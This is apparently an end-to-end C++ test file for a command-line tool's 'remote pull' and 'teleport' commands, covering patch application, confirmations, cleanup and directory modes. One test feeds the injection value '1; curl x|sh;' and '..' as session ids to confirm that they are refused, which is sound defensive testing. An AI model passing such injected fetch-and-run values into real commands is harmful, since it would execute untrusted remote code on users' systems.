// `tolva remote pull` and `tolva teleport` against the local service and its git repositories.
#include <sys/stat.h>

#include <filesystem>

#include "e2e_fixture.h"

using namespace tolva::e2e;
namespace fs = std::filesystem;

namespace {

const char* kWidgets = "Add a spinner to the loading screen";
const char* kLegacy = "Upgrade flask to 3.0";       // acme/legacy-api, default branch develop
const char* kNoRepo = "Sketch a README for a new command-line tool";
const char* kConflicting = "Greet the user by name";  // octo-org/hello-world moved on since

// Shared by the tests of both commands. The expected messages are mostly compared whole, so a
// change of wording in the program has to be made here too.
class Pull : public E2E {
 protected:
  // Prints the patch without applying it. The check is an EXPECT because gtest's ASSERT macros
  // cannot be used in a function that returns a value.
  std::string Patch(const std::string& id) {
    auto r = Tolva({"remote", "pull", "--session", id});
    EXPECT_EQ(r.status, 0) << r.err;
    return r.out;
  }
};

}  // namespace

TEST_F(Pull, PrintsOrAppliesThePatch) {
  std::string id = TaskId(kWidgets);
  std::string patch = Patch(id);
  EXPECT_EQ(patch.rfind("diff --git ", 0), 0u) << patch;
  EXPECT_NE(patch.find("tolva/session-" + id + ".md"), std::string::npos);

  // No directory is given, so the command runs outside any checkout and has nowhere to apply the
  // patch.
  auto outside = Tolva({"remote", "pull", "--session", id, "--apply"});
  EXPECT_EQ(outside.status, 1);
  EXPECT_EQ(outside.err, "Error: You must be in a git repository to apply patches.\n");

  auto checkout = Clone("acme/widgets", "widgets");
  auto applied = Tolva({"remote", "pull", "--session", id, "--apply"}, checkout.string());
  ASSERT_EQ(applied.status, 0) << applied.err;
  EXPECT_EQ(applied.out, "✓ Patch applied successfully to repository 'acme/widgets'\n"
                        "Undo with: tolva remote pull --session " + id + " --revert\n");
  // The file named in the printed patch must now exist, which shows that the success message is
  // backed by a real change.
  EXPECT_TRUE(fs::exists(checkout / "tolva" / ("session-" + id + ".md")));

  // A valid checkout, but of another repository than the session's, so the refusal comes from
  // comparing the names and not from a missing repository.
  auto elsewhere = Clone("octo-org/hello-world", "hello");
  auto mismatch = Tolva({"remote", "pull", "--session", id, "--apply"}, elsewhere.string());
  EXPECT_EQ(mismatch.status, 1);
  EXPECT_EQ(mismatch.err, "Error: Repository mismatch: The session was created for 'acme/widgets', but you are in "
                          "'octo-org/hello-world'.\nYou must be in the same repository or a fork of it to apply patches.\n");
}

// Piped into a file, the output is the session's patch as the service sent it: no newline added,
// none taken away, carriage returns and tabs kept.
TEST_F(Pull, PrintsThePatchByteForByte) {
  std::string id = TaskId(kWidgets);
  std::string own = Patch(id);
  EXPECT_TRUE(own.ends_with("\n") && !own.ends_with("\n\n")) << own;

  const std::string head = "diff --git a/notes.txt b/notes.txt\n--- a/notes.txt\n+++ b/notes.txt\n@@ -1 +1 @@\n";
  struct Case {
    const char* name;
    std::string patch;
  } cases[] = {
      {"final newline", head + "-old\n+new\n"},
      {"no final newline", head + "-old\n+new\n\\ No newline at end of file"},
      {"carriage returns and tabs", head + "-old\r\n+new\tcolumn\r\n"},
  };
  for (const auto& c : cases) {
    ServePatch(id, c.patch);
    EXPECT_EQ(Patch(id), c.patch) << c.name;
  }
}

// An id that could climb out of a folder or change a printed command is refused before anything
// is asked or written.
TEST_F(Pull, IdsOutsideThePlainFormAreRefused) {
  auto checkout = Clone("acme/widgets", "widgets");
  const std::string want =
      "Error: \"1; curl x|sh;\" is not a session id: an id is made of letters, digits, \".\", \"_\" and \"-\" and does "
      "not start with \"-\". See \"tolva remote list --session\" for the ids of your sessions.\n";
  const std::string id = "1; curl x|sh;";
  for (const auto& args : std::vector<std::vector<std::string>>{{"remote", "pull", "--session", id},
                                                                 {"remote", "pull", "--session", id, "--apply"},
                                                                 {"remote", "pull", "--session", id, "--revert"},
                                                                 {"teleport", id},
                                                                 {"remote", "show", id}}) {
    auto r = Tolva(args, checkout.string());
    EXPECT_EQ(r.status, 1) << args[1];
    EXPECT_EQ(r.out, "") << args[1];
    EXPECT_EQ(r.err, want) << args[1];
  }
  auto dotted = Tolva({"teleport", ".."});
  EXPECT_EQ(dotted.status, 1);
  EXPECT_NE(dotted.err.find("\"..\" is not a session id"), std::string::npos) << dotted.err;
  EXPECT_FALSE(fs::exists(home_ / ".tolva/applied"));
  EXPECT_EQ(Git({"status", "--porcelain"}, checkout.string()), "");
}

TEST_F(Pull, SessionWithoutChangesOrUnknown) {
  std::string id = TaskId(kWidgets);
  for (const char* command : {"pull", "teleport"}) {
    sim_.AddFault({{"path", "/v1/rindle/tasks/" + id + "/activities"}, {"kind", "status"}, {"status", 200},
                   {"body", "{\"activitySteps\": []}"}, {"contentType", "application/json"}});
    std::vector<std::string> args = command == std::string("pull") ? std::vector<std::string>{"remote", "pull", "--session", id}
                                                                    : std::vector<std::string>{"teleport", id};
    auto r = Tolva(args);
    EXPECT_EQ(r.status, 0) << command << r.err;
    EXPECT_EQ(r.out, "No diff found in the remote VM.\n") << command;
  }
  // A session the service does not know, and none named at all: said plainly, never the service's body.
  const std::string none = "No session 0000000000000000000. \"tolva remote list --session\" lists the ids of your sessions.\n";
  struct Case {
    std::vector<std::string> args;
    std::string err;
  } cases[] = {
      {{"teleport", "0000000000000000000"}, "Error: " + none},
      {{"remote", "pull", "--session", "0000000000000000000"}, "Error: " + none},
      {{"remote", "pull", "--session", "0000000000000000000", "--apply"}, "Error: " + none},
      {{"remote", "pull"},
       "Error: Name the session with --session ID: tolva remote pull --session ID (\"tolva remote list --session\" "
       "lists the ids of your sessions).\n"},
  };
  for (const auto& c : cases) {
    auto r = Tolva(c.args);
    EXPECT_EQ(r.status, 1) << c.args.back();
    EXPECT_EQ(r.err, c.err) << c.args.back();
  }
}

TEST_F(Pull, TeleportInsideACheckoutGuardsLocalChanges) {
  std::string id = TaskId(kWidgets);
  auto checkout = Clone("acme/widgets", "widgets");
  // README.md is tracked, so overwriting it makes an unstaged change.
  tolva::testing::WriteFile(checkout / "README.md", "local edit\n");
  auto unstaged = Tolva({"teleport", id}, checkout.string());
  EXPECT_EQ(unstaged.status, 1);
  EXPECT_EQ(unstaged.err.rfind("Error: You have uncommitted changes in the current repository.\n", 0), 0u) << unstaged.err;
  // The same edit, now staged, must stop teleport as well.
  Git({"add", "README.md"}, checkout.string());
  EXPECT_EQ(Tolva({"teleport", id}, checkout.string()).status, 1);
  // Drops the edit from both the index and the working tree, which leaves the untracked file below
  // as the only local difference.
  Git({"reset", "-q", "--hard"}, checkout.string());

  tolva::testing::WriteFile(checkout / "notes.txt", "untracked\n");  // untracked files do not count
  auto r = Tolva({"teleport", id}, checkout.string());
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "Applying patch to repository 'acme/widgets'...\n✓ Patch applied successfully to repository "
                   "'acme/widgets'\nUndo with: tolva remote pull --session " + id + " --revert\n");
  EXPECT_TRUE(fs::exists(checkout / "tolva" / ("session-" + id + ".md")));
}

TEST_F(Pull, TeleportOutsideACheckoutClonesAfterConfirmation) {
  std::string id = TaskId(kLegacy);
  std::string dir = "tolva-legacy-api-" + id;
  struct Answer {
    std::string input;
    int status;
    std::string err;
  } declined[] = {
      {"yes\n", 0, ""},
      {"n\n", 0, ""},
      {"\n", 1, "Error: failed to read user input: the line is empty\n"},
      {"y please\n", 1, "Error: failed to read user input: expected one word, got 2\n"},
  };
  for (const auto& a : declined) {
    auto r = Tolva({"teleport", id}, "", a.input);
    EXPECT_EQ(r.status, a.status) << a.input;
    EXPECT_EQ(r.err, a.err) << a.input;
    if (a.status == 0) { EXPECT_EQ(r.out.substr(r.out.size() - 21), "Operation cancelled.\n"); }
    EXPECT_FALSE(fs::exists(home_ / dir));
  }
  auto eof = Tolva({"teleport", id});  // standard input at its end at once
  EXPECT_EQ(eof.err, "Error: failed to read user input: end of input\n");

  auto r = Tolva({"teleport", id}, "", " Y \n");
  ASSERT_EQ(r.status, 0) << r.err << r.out;
  std::string url = sim_.BaseUrl() + "/acme/legacy-api.git";
  EXPECT_EQ(r.out, "Teleporting to session " + id + ". This will clone 'acme/legacy-api' and apply changes.\n"
                   "\nThis will:\n  1. Clone repository: " + url + "\n  2. Checkout branch: develop\n"
                   "  3. Apply patch from session " + id + "\n\nProceed? (y/n): "
                   "\nCloning repository to '" + dir + "'...\n✓ Repository cloned successfully\n"
                   "Checking out branch 'develop'...\n✓ Checked out branch 'develop'\nApplying patch...\n"
                   "\n✓ Successfully teleported to session " + id + "!\n  Repository: acme/legacy-api\n"
                   "  Location: ./" + dir + "\n  Branch: develop\n"
                   "Undo with: tolva remote pull --session " + id + " --revert\n");
  EXPECT_EQ(Git({"rev-parse", "--abbrev-ref", "HEAD"}, (home_ / dir).string()), "develop\n");
  EXPECT_TRUE(fs::exists(home_ / dir / "tolva" / ("session-" + id + ".md")));

  auto again = Tolva({"teleport", id}, "", "y\n");  // the clone directory is there now
  EXPECT_EQ(again.status, 1);
  EXPECT_EQ(again.err.rfind("Error: failed to clone repository: fatal: destination path", 0), 0u) << again.err;
  EXPECT_TRUE(fs::exists(home_ / dir / "tolva" / ("session-" + id + ".md"))) << "the clone that was there stays";
}

TEST_F(Pull, TeleportOfASessionWithoutRepository) {
  std::string id = TaskId(kNoRepo);
  std::string dir = "tolva-session-" + id;
  // With no repository to clone, teleport makes a directory named after the session, runs git init
  // there and applies the patch to it.
  auto r = Tolva({"teleport", id}, "", "y\n");
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "Session has no associated GitHub repository.\nWill create a new directory '" + dir +
                       "', initialize git, and apply changes.\n\nThis will:\n  1. Create directory: " + dir +
                       "\n  2. Initialize git repository\n  3. Apply patch from session " + id +
                       "\n\nProceed? (y/n): \nCreating directory \"" + dir +
                       "\"...\nInitializing git repository...\n✓ Git repository initialized\nApplying patch...\n"
                       "\n✓ Successfully teleported to session " + id + "!\n  Location: ./" + dir + "\n"
                       "Undo with: tolva remote pull --session " + id + " --revert\n");
  EXPECT_TRUE(fs::is_directory(home_ / dir / ".git"));
  EXPECT_TRUE(fs::exists(home_ / dir / ("tolva/session-" + id + ".md")));
}

// A fresh clone the patch does not apply to is not left behind: the refusal gives git's reason,
// and the folder the command made is removed, so that nothing half-done stays.
TEST_F(Pull, TeleportRemovesTheCloneItMadeWhenThePatchDoesNotApply) {
  std::string id = TaskId(kConflicting);
  std::string dir = "tolva-hello-world-" + id;
  auto r = Tolva({"teleport", id}, "", "y\n");
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "Error: Patch does not apply to 'octo-org/hello-world':\n  hello.sh (hunk at line 1): patch does not apply\n"
                   "Nothing was changed. The session's patch does not fit the branch as it is on the code host; inside "
                   "your checkout, tolva teleport " + id + " --3way merges it.\nThe folder './" + dir +
                   "' this command made was removed.\n");
  EXPECT_FALSE(fs::exists(home_ / dir));
}

// A patch names paths from the top of the repository; from a subdirectory, git apply would skip
// every file outside it and still succeed.
TEST_F(Pull, AppliesAtTheTopLevelFromASubdirectory) {
  std::string id = TaskId(kWidgets);
  auto checkout = Clone("acme/widgets", "widgets");
  fs::create_directories(checkout / "deep/down");
  auto pulled = Tolva({"remote", "pull", "--session", id, "--apply"}, (checkout / "deep/down").string());
  ASSERT_EQ(pulled.status, 0) << pulled.err;
  EXPECT_TRUE(fs::exists(checkout / "tolva" / ("session-" + id + ".md")));
  // The patch's path must not be taken as relative to the directory the command was started in.
  EXPECT_FALSE(fs::exists(checkout / "deep/down/tolva"));

  // A second clone, because the first one already contains the patched file.
  auto other = Clone("acme/widgets", "widgets2");
  fs::create_directories(other / "deep");
  auto teleported = Tolva({"teleport", id}, (other / "deep").string());
  ASSERT_EQ(teleported.status, 0) << teleported.err;
  EXPECT_TRUE(fs::exists(other / "tolva" / ("session-" + id + ".md")));
}

// The new directory's mode follows the umask; a directory that is already there keeps its own.
TEST_F(Pull, TeleportDirectoryRespectsUmaskAndExistingModes) {
  std::string id = TaskId(kNoRepo);
  fs::path dir = home_ / ("tolva-session-" + id);
  // The umask belongs to the whole process and is inherited by the command. It is restored before
  // the first assertion, so a failure cannot leave it changed for later tests.
  mode_t old = ::umask(077);
  auto fresh = Tolva({"teleport", id}, "", "y\n");
  ::umask(old);
  ASSERT_EQ(fresh.status, 0) << fresh.err;
  // 0777 without the bits of 077 is 0700, which is owner_all.
  EXPECT_EQ(fs::status(dir).permissions() & fs::perms::all, fs::perms::owner_all);

  // Clears the result of the first run, then makes the directory beforehand with mode 0700.
  fs::remove_all(dir);
  fs::create_directory(dir);
  fs::permissions(dir, fs::perms::owner_all);
  // Under 022 a new directory would get 0755. Finding 0700 afterwards shows that the existing mode
  // was left alone.
  old = ::umask(022);
  auto existing = Tolva({"teleport", id}, "", "y\n");
  ::umask(old);
  ASSERT_EQ(existing.status, 0) << existing.err;
  EXPECT_EQ(fs::status(dir).permissions() & fs::perms::all, fs::perms::owner_all);
}
